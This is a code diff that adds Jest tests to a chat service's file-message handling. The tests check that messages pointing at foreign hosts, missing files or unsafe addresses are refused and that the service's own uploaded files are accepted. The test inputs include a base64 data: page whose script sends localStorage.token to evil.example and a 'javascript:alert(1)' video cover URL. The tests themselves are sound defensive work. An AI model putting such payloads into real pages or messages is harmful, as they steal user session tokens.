@@ -458,6 +458,47 @@ describe('files of chat messages', () => {
     expect(fs.readdirSync(path.join(fileDir, 'tmp'))).toEqual([]);
   });
 
+  describe('addresses in messages', () => {
+    const fileElem = (Url: string) => [{ MsgType: 'TIMFileElem', MsgContent: { Url, UUID: 'u', FileName: '今日报价单.pdf', FileSize: 10 } }];
+    const imageElem = (URL: string) => [{ MsgType: 'TIMImageElem', MsgContent: { UUID: 'u', ImageFormat: 1, ImageInfoArray: [{ Type: 1, Size: 1, Width: 1, Height: 1, URL }] } }];
+    const videoElem = (VideoUrl: string, ThumbUrl = '') => [{ MsgType: 'TIMVideoFileElem', MsgContent: { VideoUrl, ThumbUrl, VideoUUID: 'v' } }];
+    const soundElem = (Url: string) => [{ MsgType: 'TIMSoundElem', MsgContent: { Url, UUID: 's', Size: 1, Second: 1 } }];
+    const relay = (inner: unknown[]) => [{ MsgType: 'TIMRelayElem', MsgContent: { Title: '聊天记录', MessageList: [{ From_Account: MAKER, MsgTimeStamp: 1, MsgBody: inner }] } }];
+    const page = 'data:text/html;base64,' + Buffer.from('<script>fetch("//evil.example/?"+localStorage.token)</script>').toString('base64');
+    const missing = `/im/files/${'b'.repeat(32)}.pdf`;
+
+    it.each<[string, (own: string) => unknown[]]>([
+      ['a data: page named like a price sheet', () => fileElem(page)],
+      ['a foreign address', () => fileElem('https://evil.example/今日报价单.pdf')],
+      ['a foreign address with one of our file names', (own) => imageElem(`https://evil.example${new URL(own).pathname}`)],
+      ['our path with no file behind it', () => soundElem(missing)],
+      ['a path outside the file folders', () => fileElem('/api/app/public/get_config')],
+      ['a video whose cover is foreign', (own) => videoElem(own, 'javascript:alert(1)')],
+      ['a foreign file inside a forward', () => relay(fileElem(page))],
+    ])('refuses %s with 7004 and the Chinese text, and stores nothing', async (_name, body) => {
+      const own = svc.base + (await upload({ kind: 'file', file: new Blob(['%PDF-1.4 x']), name: 'a.pdf' })).data.url;
+      const dealer = await svc.phone(DEALER);
+      const maker = await svc.phone(MAKER);
+      const r = await dealer.request('sendMessage', { ID: `f-${++n}`, conversationID: `C2C${MAKER}`, random: n, body: body(own) });
+      expect(r).toMatchObject({ code: 7004, msg: '文件不存在,请检查文件路径是否正确' });
+      expect(await maker.pendingPushes()).toEqual([]);
+      // The REST API refuses the same body with its own code.
+      await expect(svc.im.sendMessage({ from: DEALER, to: [MAKER], random: n, body: body(own), syncSender: false, origins: new Set([svc.base]) })).rejects.toMatchObject({ code: 90002 });
+    });
+
+    it('accepts files it serves, by path or under the address the sender reached it by', async () => {
+      const pdf = (await upload({ kind: 'file', file: new Blob(['%PDF-1.4 x']), name: 'a.pdf' })).data.url as string;
+      const png = (await upload({ kind: 'image', file: new Blob([PNG]) })).data.url as string;
+      const dealer = await svc.phone(DEALER);
+      for (const body of [fileElem(svc.base + pdf), fileElem(pdf), imageElem(svc.base + png), videoElem(svc.base + pdf, png), relay(imageElem(png))]) {
+        expect((await dealer.request('sendMessage', { ID: `f-${++n}`, conversationID: `C2C${MAKER}`, random: n, body })).code).toBe(0);
+      }
+      // The same service reached as localhost is still this service.
+      const local = svc.base.replace('127.0.0.1', 'localhost');
+      expect((await dealer.request('sendMessage', { ID: `f-${++n}`, conversationID: `C2C${MAKER}`, random: n, body: fileElem(local + pdf) })).code).toBe(0);
+    });
+  });
+
   it('refuses a file over 100 MB with 7005', async () => {
     const big = new Blob([new Uint8Array(100 * 1024 * 1024 + 1)]);
     expect((await upload({ kind: 'file', file: big })).code).toBe(7005);
